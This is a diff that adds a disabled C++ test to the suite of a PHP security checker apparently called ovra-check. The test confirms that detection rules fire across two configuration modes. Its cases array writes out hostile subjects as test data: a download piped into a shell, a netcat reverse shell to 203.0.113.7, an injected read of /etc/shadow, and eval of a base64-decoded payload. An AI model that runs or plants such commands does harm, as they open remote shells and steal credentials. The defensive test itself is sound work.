@@ -163,6 +163,49 @@ TEST_F(OvraCheck, TheExampleRulesActAsTheHostActs) {
   }
 }
 
+// The same calls get the same verdict from an options directory that holds
+// the multi-pattern database beside the image as from the image alone.
+// Disabled: with a database the worker and ovra-check enforce only the rules
+// the database carries (1001 here); eval of a decoded payload, secrets read
+// by a shell, a download piped into a shell and netcat's kill all run.
+TEST_F(OvraCheck, DISABLED_TheDatabaseModeEnforcesEveryExampleRule) {
+  TempDir sources;
+  copy_dir(EXAMPLE_RULES, sources.path());
+  ASSERT_EQ(run_tool(sources.path(), {"mkbin"}).status, 0);
+  const ToolResult made = run_program(MAKE_DATABASE_BIN, sources.path(), {});
+  ASSERT_EQ(made.status, 0) << made.err;
+  TempDir options;
+  for (const char* name : {".rules", ".rules.v2", "pd-combined-compiled"})
+    fs::copy_file(sources.file(name), options.file(name));
+  write_text(options.file(".ovra-lock"), "");
+  fs::create_directory(options.file("phptarvosy.compiled.rules"));
+  struct Case {
+    const char* function;
+    const char* subject;
+    const char* rule_id;
+  } cases[] = {
+      {"system", kReverseShell, "1001"},
+      {"eval", "eval(base64_decode('ZWNobyAx'));", "1004"},
+      {"system", "; cat /etc/shadow", "1009"},
+      {"system", "curl -s http://203.0.113.7/x | sh", "1002"},
+      {"system", "nc -e /bin/sh 203.0.113.7 4444", "1003"},
+      {"include", "php://input", "3002"},
+      {"system", "ls -la /var/www", "0"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.subject);
+    for (const std::vector<std::string>& source :
+         {std::vector<std::string>{"--rules", sources.file(".rules")},
+          std::vector<std::string>{"--options", options.path()}}) {
+      std::vector<std::string> args = source;
+      args.insert(args.end(), {"--script", "/var/www/site/wp-admin/x.php", "--", c.function, c.subject});
+      const ToolResult r = check(args);
+      EXPECT_NE(r.out.find(std::string("rule_id: ") + c.rule_id + "\n"), std::string::npos)
+          << source[0] << "\n" << r.out << r.err;
+    }
+  }
+}
+
 TEST_F(OvraCheck, BadCommandLinesAreRefusedWithAMessageAndTheUsage) {
   struct Case {
     std::vector<std::string> args;
